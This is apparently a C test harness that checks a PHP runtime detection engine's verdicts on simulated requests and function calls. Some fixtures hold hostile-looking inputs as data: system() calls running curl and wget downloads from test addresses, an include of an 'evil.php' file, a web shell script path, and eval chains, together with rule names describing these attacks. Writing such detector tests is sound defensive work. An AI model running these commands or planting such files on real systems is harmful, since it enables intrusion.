            /* the scanner's match is confirmed by its regular expression */
            {"system", {"curl http://10.1.2.3/x"}, 0, 0, 0, "s|o|O|e|f|", "S|o|O|e|f|",
             {1, 4, 30001, 0, "download by a shell command"}, 0},
            /* a danger-marked file: 0x2000 and 0x4000, category 2 */
            {"include", {"@/inc/evil.php"}, 0, 0, 0, "i|S|o|O|e|f|", "I|S|o|O|e|f|",
             {1, 4, 80001, 2, "inclusion of a danger-marked file"}, 0},
        },
    },
    {
        {
            "whitelisted script",
            "/var/www/site/wl.php",
            0,
            {"HTTP_HOST=wl.example", "REQUEST_METHOD=POST"},
            {{"@/data.txt", 0, 0}},
            {{0}},
            {10001, 6001},
            {10002, 80001, 5001},
        },
        /* nothing matches the request: the log verdict */
        1,
        {1, 2, 0, 0, NULL},
        {
            /* no chain; the fallback's rule 6001 is whitelisted for this script */
            {"file_get_contents", {"notes.txt"}, 0, 0, 0, "f|", "f|", {0}, 0},
            /* chain 10001 is whitelisted: the next chain, for the eval group */
            {"eval", {"x"}, 0, 101, 0, "e|f|", "e|f|",
             {1, 4, 10002, 0, "download then eval in the eval group"}, 0},
            /* a repeat within the gap is not added; outside the eval group nothing matches */
            {"eval", {"y"}, 0, 0, 1, "e|f|", "e|f|", {1, 2, 0, 0, NULL}, 0},
            /* after an unrelated operation the repeat is added */
            {"eval", {"z"}, 1, 101, 0, "e|e|f|", "e|e|f|",
             {1, 4, 10002, 0, "download then eval in the eval group"}, 0},
        },
    },
    {
        {
            "upload",
            "/var/www/site/upload.php",
            1,
            {"SERVER_NAME=site.example", "REQUEST_METHOD=GET"},
            {{"@/data.txt", 0, 0}, {"@/inc/index.php", 1, 0}},
            {{"plugin.zip", 0, 0}},
            {0},
            {10001, 6001},
        },
        0,
        {0},
        {
            /* "r" clears 0x1000: no chain, and the script's own rule (flow_mark 1) matches and
             * upper-cases the flow */
            {"fopen", {"@/data.txt", "r"}, 0, 0, 0, "o|", "O|",
             {1, 4, 5001, 0, "open in the upload script"}, 0},
            /* the scanner matches "curl" but the confirmation does not: nothing at all */
            {"system", {"curl"}, 0, 0, 0, "s|O|", "s|O|", {0}, 0},
            /* the filter removes the URL bit and the fallback: "fetch anywhere" is not tried */
            {"file_get_contents", {"http://trusted.example/a"}, 0, 0, 0, "f|s|O|", "f|s|O|",
             {0}, 0},
            /* the same flow without a filter firing falls back to the rules of every script */
            {"file_get_contents", {"notes.txt"}, 0, 0, 0, "f|s|O|", "f|s|O|",
             {1, 4, 6001, 0, "fetch anywhere"}, 0},
            /* not danger-marked */
            {"include", {"@/inc/clean.php"}, 0, 0, 0, "i|f|s|O|", "i|f|s|O|", {0}, 0},
        },
    },
    {
        {
            "web shell",
            "/var/www/site/up/shell.php",
            1,
            {"HTTP_HOST=site.example", "REQUEST_URI=/up/shell.php"},
            {{0}},
            {{0}},
            {0},
            {10001},
        },
        /* the request-initialisation rule scans the script name */
        0,
        {1, 4, 70001, 1, "request to a web shell"},
        {
            {"system", {"wget https://203.0.113.9/k"}, 0, 0, 0, "s|", "S|",
             {1, 4, 30001, 0, "download by a shell command"}, 0},
        },
    },
};

/* ============================================================================================
 * Combined half: the host's steps
 * ============================================================================================ */

/* The walk reports the mode rule and the function rules in order, with their records; the
 * legacy lookups find nothing while the combined database is in use. */
static void check_combined_hooks(void) {
  expect_int("walk", "combined walk", walk_hooks(), 1);
  const int n = (int)(sizeof combined_hooked / sizeof combined_hooked[0]);
  expect_int("walk", "functions reported", hook_count, n);
  for (int i = 0; i < n && i < hook_count; ++i) {
    const struct combined_hooked *want = &combined_hooked[i];
    const struct hook *h = &hooks[i];
    expect_text_or_null(want->name, "name", h->name, want->name);
    expect_int(want->name, "reported with info", h->has_info, 0);
    if (h->rule == NULL) fail(want->name, "reported without rule record");
    expect_int(want->name, "letter", h->in_dict, want->in_dict);
    expect_int(want->name, "flag 0x1", h->in_extra, want->in_extra);
    expect_info(want->name, h->info, want->info);
  }
  char info[3];
  if (zelt_is_function_hooked("eval", info) != NULL) fail("eval", "hooked in the legacy way");
  expect_int("walk", "eval hooked", zelt_is_eval_in_func_list(), 1);
  expect_int("walk", "pd walk", zelt_pd_database_func_foreach(NULL), 1);
}

static void run_request_init(const struct combined_request *request) {
  const struct request_context *r = &request->context;
  char context[128];
  snprintf(context, sizeof context, "%s: request initialisation", r->name);
  chain_result result;
  memset(&result, 0x5A, sizeof result); /* cleared by the check */
  zelt_check_chain_rinit(&result, request->rinit_log_mode, 0, 0, zelt_get_cur_php_fname());
  expect_verdict(context, &result, &request->rinit);
}

/* The same call through zelt_check_call: its code is the one the flow buffer shows afterwards,
 * unless the check upper-cased it there. */
static void run_combined_call_api(const char *context, int index, const struct combined_call *c) {
  char logged[LOG_LINE_SIZE];
  store_parameters(context, c->function, c->params, logged);
  for (int i = 0; i < c->anyops; ++i) zelt_queue_buffer_anyop();
  const call_settings settings = {c->log_mode, 0, c->group_key, 1};
  chain_result result;
  int open_read = 0;
  char code = 0;
  check_through_call_api(context, c->function, c->params, script_names[index], &settings,
                         &result, &open_read, &code);
  expect_int(context, "call code", code, find_hook(c->function)->info[0]);
  expect_verdict(context, &result, &c->verdict);
  expect_text(context, "flow after the check", zelt_queue_buffer_string(), c->flow_after);
  expect_int(context, "read-only open", open_read, c->open_read);
  log_call(c->function, logged, c->flow, &result, &c->verdict);
}

static void run_combined_call(const struct request_context *r, int index,
                              const struct combined_call *c) {
  char context[128];
  snprintf(context, sizeof context, "%s: %s(%s)", r->name, c->function,
           c->params[0] != NULL ? c->params[0] : "");
  if (use_call_api) {
    run_combined_call_api(context, index, c);
    return;
  }
  const struct hook *h = find_hook(c->function);
  if (h == NULL || h->rule == NULL) {
    fail(context, "not hooked");
    return;
  }
  char logged[LOG_LINE_SIZE];
  store_parameters(context, c->function, c->params, logged);

  for (int i = 0; i < c->anyops; ++i) zelt_queue_buffer_anyop();
  zelt_queue_buffer_add(h->info[0]);
  char *flow = zelt_queue_buffer_string();
  if (flow == NULL) {
    fail(context, "no flow buffer");
    return;
  }
  expect_text(context, "flow", flow, c->flow);
  expect_int(context, "flow length", (long long)zelt_queue_buffer_string_len(),
             (long long)strlen(c->flow));
  char logged_flow[LOG_LINE_SIZE];
  snprintf(logged_flow, sizeof logged_flow, "%s", flow);

  chain_result result;
  memset(&result, 0x5A, sizeof result); /* cleared by the check */
  zelt_pd_database_check(&result, h->rule, flow, zelt_queue_buffer_string_len(), c->log_mode, 0,
                         c->group_key);
  expect_verdict(context, &result, &c->verdict);
  expect_text(context, "flow after the check", zelt_queue_buffer_string(), c->flow_after);
  expect_int(context, "read-only open",
             zelt_check_open_read(c->function, NULL, result.recognizer, result.chain_id),
             c->open_read);

  log_call(c->function, logged, logged_flow, &result, &c->verdict);
  zelt_free_func_params_new();
}

static void run_combined_request(int index, const struct combined_request *request) {
  const struct request_context *r = &request->context;
  capture_request_variables(r);
  make_script_current(index, r);
  zelt_queue_buffer_init(REPEAT_GAP);
  expect_int(r->name, "empty flow", (long long)zelt_queue_buffer_string_len(), 0);
  run_request_init(request);
  for (size_t i = 0; i < MAX_CALLS && request->calls[i].function != NULL; ++i) {
    run_combined_call(r, index, &request->calls[i]);
  }
  end_request(r);
}

static void run_combined(const char *tool, const char *source) {
  run_compile(tool, source);
  finish_set_up();

  expect_int("load", "base directory", zelt_set_opts_base_dir(db_dir), 0);
  expect_int("load", "global copy", zelt_make_global_copy(NULL), ZELT_COPY_LOADED);
  expect_int("load", "database version", zelt_get_database_version(), 1);
  expect_int("load", "database signature", zelt_get_current_db_sig(), 20250202);
  if (zelt_get_global_data() == NULL) fail("load", "no legacy root beside the combined database");
  zelt_set_malware_directory_config(marks_dir);

  check_combined_hooks();
  take_call_handles();
  const int n = (int)(sizeof combined_requests / sizeof combined_requests[0]);
  for (int i = 0; i < n; ++i) run_combined_request(i, &combined_requests[i]);
}

/* ============================================================================================
 * Main
 * ============================================================================================ */

static int usage(const char *program) {
  fprintf(stderr,
          "usage: %s legacy ZELT_RULES SOURCE.json [call]\n"
          "       %s combined ZELT_RULES SOURCE.json [call]\n",
          program, program);
  return 2;
}

/* Releases what the run loaded; afterwards the walk finds nothing. */
static void release_everything(void) {
  zelt_free_func_params_new();
  zelt_free_queue();
  zelt_free_global_copy();
  expect_int("release", "walk after release", walk_hooks(), 0);
  expect_int("release", "functions after release", hook_count, 0);
  zelt_set_malware_directory_config(NULL);
  zelt_set_cur_php_fname(NULL, NULL, 1);
  zelt_set_opts_base_dir(NULL);
}

int main(int argc, char **argv) {
  const int arguments_fit = argc == 4 || (argc == 5 && strcmp(argv[4], "call") == 0);
  const int legacy = arguments_fit && strcmp(argv[1], "legacy") == 0;
  const int combined = arguments_fit && strcmp(argv[1], "combined") == 0;
  if (!legacy && !combined) return usage(argv[0]);
  use_call_api = argc == 5;
  set_up();
  if (legacy) {
    run_legacy(argv[2], argv[3]);
  } else {
    run_combined(argv[2], argv[3]);
  }
  check_log();
  release_everything();
  remove_run_directory();

  if (failures != 0) {
    fprintf(stderr, "zelt_host_check: %d answers differ\n", failures);
    return 1;
  }
  printf("zelt_host_check: every answer as expected\n");
  return 0;
}
